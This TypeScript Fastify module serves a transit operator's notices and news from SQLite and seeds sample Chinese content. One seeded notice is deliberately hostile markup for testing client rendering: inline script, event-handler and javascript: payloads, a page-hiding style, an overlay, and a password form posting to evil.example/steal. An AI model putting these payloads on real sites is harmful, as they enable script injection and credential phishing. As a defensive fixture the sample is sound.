// The operator's notices and news: public, paged lists and HTML bodies.
import type { Database } from 'better-sqlite3'
import type { FastifyInstance, FastifyRequest } from 'fastify'
import { badRequest, notFound, ok } from '../lib/envelope'

/**
 * Times in this module are epoch milliseconds, so these lengths can be added to and subtracted
 * from `add_time`, `pub_time` and the clock directly.
 */
const MINUTE = 60_000
const HOUR = 60 * MINUTE
const DAY = 24 * HOUR
// The operator works on China time, whatever the machine's zone.
const CN_OFFSET = 8 * HOUR

/**
 * Pads to at least two digits: 7 becomes "07", while 12 stays as it is.
 */
const pad = (n: number) => String(n).padStart(2, '0')

/** "yyyy-MM-dd HH:mm" on China time. */
export function cnTime(ms: number): string {
  // The instant is moved eight hours ahead and then read with the UTC getters, so the machine's
  // own zone never enters. Epoch 0 gives "1970-01-01 08:00". Using the local getters here would
  // add the machine's offset on top.
  const d = new Date(ms + CN_OFFSET)
  // `getUTCMonth` counts from 0, hence the + 1.
  return `${d.getUTCFullYear()}-${pad(d.getUTCMonth() + 1)}-${pad(d.getUTCDate())} ${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}`
}

/** The ready-made time text of a notice, relative to now. */
export function timeDesc(at: number, now: number): string {
  // A time later than `now` gives a negative age and falls into the first branch, so it reads as
  // just now. The checks run from the shortest limit up, and each one relies on the earlier ones
  // having returned. An age of 90 minutes passes the first two and gives floor(1.5), so 1 hour.
  const age = now - at
  if (age < MINUTE) return '刚刚'
  if (age < HOUR) return `${Math.floor(age / MINUTE)}分钟前`
  if (age < DAY) return `${Math.floor(age / HOUR)}小时前`
  if (age < 7 * DAY) return `${Math.floor(age / DAY)}天前`
  // From exactly seven days on, the text is the calendar date: the first ten characters of the
  // `cnTime` text, "yyyy-MM-dd".
  return cnTime(at).slice(0, 10)
}

/**
 * Can run on every start, since existing tables are left as they are. For the same reason a column
 * added here does not reach a database that already has the table.
 */
function createTables(db: Database): void {
  db.exec(`
    CREATE TABLE IF NOT EXISTS notices (
      id INTEGER PRIMARY KEY,
      title TEXT NOT NULL,
      summary TEXT NOT NULL,
      content TEXT NOT NULL,
      add_user TEXT NOT NULL,
      add_time INTEGER NOT NULL
    );
    CREATE TABLE IF NOT EXISTS news (
      id INTEGER PRIMARY KEY,
      title TEXT NOT NULL,
      head_img TEXT NOT NULL DEFAULT '',
      content_type INTEGER NOT NULL DEFAULT 0,
      link_content TEXT NOT NULL DEFAULT '',
      text_content TEXT NOT NULL DEFAULT '',
      pub_time INTEGER NOT NULL
    );
  `)
}

// Markup an editor or an attacker might put in a notice; the client must show the text and run none of it.
export const HOSTILE_NOTICE = [
  '<p>各位同事：系统将于本周六凌晨进行升级维护，届时调度系统暂停使用两小时。</p>',
  '<script>window.__hacked = "script"</script>',
  '<details open ontoggle="window.__hacked = \'ontoggle\'"><summary>维护时间</summary><p>周六 02:00 至 04:00</p></details>',
  '<p><a href="javascript:window.__hacked = \'link\'">点击查看维护说明</a></p>',
  '<style>body { display: none !important; }</style>',
  '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: red">覆盖层文字</div>',
  '<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button>提交</button></form>',
  '<iframe srcdoc="<script>parent.__hacked = \'iframe\'</script>"></iframe>',
  '<p>维护期间请使用电话调度。</p>',
].join('')

/**
 * `ago` is the age at the moment of seeding, not a fixed date. Right after seeding, the four
 * notices read as 3 hours, 2 days, 4 days and, being older than a week, a plain date.
 */
const NOTICES: { title: string; summary: string; content: string; addUser: string; ago: number }[] = [
  {
    title: '关于元旦期间线网运营安排的公告',
    summary: '元旦假期全线网执行节假日时刻表，部分线路延长末班时间。',
    content:
      '<p>为方便市民元旦出行，<b>1月1日至1月3日</b>全线网执行节假日时刻表：</p><ul><li>1路、2路、6路末班车延长至23:00；</li><li>旅游专线加密至10分钟一班。</li></ul><p style="text-align: right; color: #666">运营管理部</p>',
    addUser: '运营管理部',
    ago: 3 * HOUR,
  },
  {
    title: '冬季行车安全专项检查通知',
    summary: '12月25日起开展冬季行车安全专项检查，请各车队做好准备。',
    content:
      '<p>按照集团安全工作部署，自12月25日起开展为期两周的冬季行车安全专项检查。</p><p>检查内容详见<a href="https://www.example.com/safety-check">安全检查细则</a>，未附地址的<a>附件</a>请向安全科索取。</p><img src="/static/message/news-2.png" alt="安全检查">',
    addUser: '安全技术科',
    ago: 2 * DAY,
  },
  { title: '调度系统升级维护公告', summary: '本周六凌晨系统升级维护，调度系统暂停使用两小时。', content: HOSTILE_NOTICE, addUser: '信息中心', ago: 4 * DAY },
  {
    title: '2026年度优秀驾驶员评选结果公示',
    summary: '经各车队推荐和评审，现将年度优秀驾驶员名单予以公示。',
    content: '<p>经各车队推荐、评审小组审核，评选出2026年度优秀驾驶员20名，现予公示，公示期五个工作日。</p>',
    addUser: '工会',
    ago: 12 * DAY,
  },
]

/**
 * An item with `contentType` 1 carries a link and no text; the others carry text and no link. The
 * last item has no head image, so clients meet that case as well.
 */
const NEWS: { title: string; headImg: string; contentType: number; linkContent: string; textContent: string; ago: number }[] = [
  {
    title: '新能源公交车全面上线，线网电动化率达到百分之九十',
    headImg: '/static/message/news-1.png',
    contentType: 0,
    linkContent: '',
    textContent:
      '<p>本月起，新购置的<strong>120辆</strong>纯电动公交车全部投入运营。</p><img src="/static/message/news-1.png" alt="新能源公交"><p>更多信息请访问<a href="https://www.example.com/ev-bus">集团官网</a>。</p>',
    ago: 5 * HOUR,
  },
  {
    title: '智慧公交站台试点投用，实时到站信息一目了然',
    headImg: '/static/message/news-2.png',
    contentType: 0,
    linkContent: '',
    textContent: '<p>首批30座智慧站台在中心城区投用，乘客可在电子站牌上查看车辆实时到站时间。</p>',
    ago: 1 * DAY,
  },
  {
    title: '市民出行满意度调查结果发布',
    headImg: '/static/message/news-3.png',
    contentType: 1,
    linkContent: '/static/message/news-link.html',
    textContent: '',
    ago: 3 * DAY,
  },
  {
    title: '公交驾驶员技能大赛圆满落幕',
    headImg: '',
    contentType: 0,
    linkContent: '',
    textContent: '<p>来自各车队的60名驾驶员同台竞技，比拼安全驾驶与服务技能。</p>',
    ago: 9 * DAY,
  },
]

/**
 * Fills each table only while it is empty, judged separately, so one existing row is enough to
 * keep the samples out. A table whose rows were all deleted is filled again on the next start.
 */
function seed(db: Database, now: number): void {
  // A table name cannot be a bound parameter in SQLite, so it is put into the text. Pass only
  // fixed names, as the two calls below do.
  const n = (t: string) => (db.prepare(`SELECT COUNT(*) AS n FROM ${t}`).get() as { n: number }).n
  // `db.transaction` returns a function, and the `()` at the end runs it. If an insert throws,
  // both tables roll back; otherwise a half-filled table would count as seeded on the next start.
  db.transaction(() => {
    if (n('notices') === 0) {
      const add = db.prepare('INSERT INTO notices (title, summary, content, add_user, add_time) VALUES (?, ?, ?, ?, ?)')
      for (const x of NOTICES) add.run(x.title, x.summary, x.content, x.addUser, now - x.ago)
    }
    if (n('news') === 0) {
      const add = db.prepare('INSERT INTO news (title, head_img, content_type, link_content, text_content, pub_time) VALUES (?, ?, ?, ?, ?, ?)')
      for (const x of NEWS) add.run(x.title, x.headImg, x.contentType, x.linkContent, x.textContent, now - x.ago)
    }
  })()
}

/**
 * A missing or empty parameter takes the fallback, which is not itself checked against `min` and
 * `max`. Anything else must be one to nine plain digits within the range, so "-1", "1.5" and "1e3"
 * are refused while "007" counts as 7. A repeated parameter that arrives as an array is refused
 * too.
 */
function intParam(value: unknown, fallback: number, min: number, max: number, name: string): number {
  if (value === undefined || value === '') return fallback
  const n = typeof value === 'string' && /^\d{1,9}$/.test(value) ? Number(value) : NaN
  // NaN fails `isInteger`, so malformed text and a number out of range end in the same 400.
  if (!Number.isInteger(n) || n < min || n > max) throw badRequest(`${name}不正确`)
  return n
}

/**
 * Unlike `intParam` there is no fallback: a missing id is a 400. Fifteen digits stay below the
 * largest safe integer (about 9.007e15), so the id compared in SQL is exactly the one typed.
 */
function idParam(value: unknown, name: string): number {
  const n = typeof value === 'string' && /^\d{1,15}$/.test(value) ? Number(value) : NaN
  if (!Number.isSafeInteger(n) || n < 1) throw badRequest(`${name}不正确`)
  return n
}

function paging(query: { pageNum?: string; pageSize?: string }, maxSize: number) {
  const pageNum = intParam(query.pageNum, 1, 1, 1_000_000, 'pageNum')
  const pageSize = intParam(query.pageSize, 20, 1, maxSize, 'pageSize')
  // Pages count from 1, so page 3 with 20 rows starts at offset 40. A page past the end is no
  // error: it gives an empty list beside the true total.
  return { pageNum, pageSize, offset: (pageNum - 1) * pageSize }
}

// The demo's link items point at a page of this server, wherever it is reached from.
function absolute(request: FastifyRequest, link: string): string {
  // A path from the root gets the protocol and host of the current request; any other link passes
  // unchanged.
  return link.startsWith('/') ? `${request.protocol}://${request.host}${link}` : link
}

/**
 * Mirrors the columns of the `news` table, because rows from `SELECT *` are cast to it without a
 * check. Change both together.
 */
interface NewsRow {
  id: number
  title: string
  head_img: string
  content_type: number
  link_content: string
  text_content: string
  pub_time: number
}

/**
 * The shape shared by both news lists and the detail. It leaves out `text_content`, which only the
 * detail route adds, and gives a link only for `content_type` 1.
 */
function newsItem(request: FastifyRequest, r: NewsRow) {
  return {
    newsId: r.id,
    title: r.title,
    pubTime: cnTime(r.pub_time),
    headImg: r.head_img,
    contentType: r.content_type,
    linkContent: r.content_type === 1 ? absolute(request, r.link_content) : '',
  }
}

type Paged = { Querystring: { pageNum?: string; pageSize?: string } }

export default async function newsRoutes(app: FastifyInstance): Promise<void> {
  const db = app.db
  // The tables must exist before `seed` counts their rows. Both steps finish before a route is
  // registered, so no handler prepares a statement on a missing table.
  createTables(db)
  seed(db, app.clock.now())

  app.get<Paged>('/public/appbase/notice/list', async (request) => {
    const { pageNum, pageSize, offset } = paging(request.query, 200)
    const total = (db.prepare('SELECT COUNT(*) AS n FROM notices').get() as { n: number }).n
    // `id DESC` settles equal times; without it rows of the same instant could change places
    // between pages and be repeated or skipped.
    const rows = db.prepare('SELECT id, title, summary, add_time FROM notices ORDER BY add_time DESC, id DESC LIMIT ? OFFSET ?').all(pageSize, offset) as {
      id: number
      title: string
      summary: string
      add_time: number
    }[]
    // Read once, so the rows of a page are measured against the same instant.
    const now = app.clock.now()
    return ok({ list: rows.map((r) => ({ id: r.id, title: r.title, summary: r.summary, timeDesc: timeDesc(r.add_time, now) })), total, pageNum, pageSize })
  })

  app.get<{ Querystring: { noticeId?: string } }>('/public/appbase/notice/detail', async (request) => {
    const id = idParam(request.query.noticeId, '公告编号')
    const r = db.prepare('SELECT * FROM notices WHERE id = ?').get(id) as { title: string; add_user: string; add_time: number; content: string } | undefined
    if (!r) throw notFound('公告不存在', 'notice.not.found')
    return ok({ id, title: r.title, addUser: r.add_user, addTime: cnTime(r.add_time), content: r.content })
  })

  app.get<Paged>('/public/appbase/news/list', async (request) => {
    const { pageNum, pageSize, offset } = paging(request.query, 500)
    // Counts the whole table, not the page, so a client can work out the number of pages.
    const total = (db.prepare('SELECT COUNT(*) AS n FROM news').get() as { n: number }).n
    const rows = db.prepare('SELECT * FROM news ORDER BY pub_time DESC, id DESC LIMIT ? OFFSET ?').all(pageSize, offset) as NewsRow[]
    return ok({ list: rows.map((r) => newsItem(request, r)), total, pageNum, pageSize })
  })

  app.get<{ Querystring: { getCount?: string } }>('/public/appbase/news/recentList', async (request) => {
    // Two items unless asked otherwise, at most 50. The reply is a bare array, without the total
    // and page fields of the paged list.
    const count = intParam(request.query.getCount, 2, 1, 50, 'getCount')
    const rows = db.prepare('SELECT * FROM news ORDER BY pub_time DESC, id DESC LIMIT ?').all(count) as NewsRow[]
    return ok(rows.map((r) => newsItem(request, r)))
  })

  app.get<{ Querystring: { newsId?: string } }>('/public/appbase/news/detail', async (request) => {
    const id = idParam(request.query.newsId, '资讯编号')
    const r = db.prepare('SELECT * FROM news WHERE id = ?').get(id) as NewsRow | undefined
    if (!r) throw notFound('资讯不存在', 'news.not.found')
    return ok({ ...newsItem(request, r), textContent: r.text_content })
  })
}
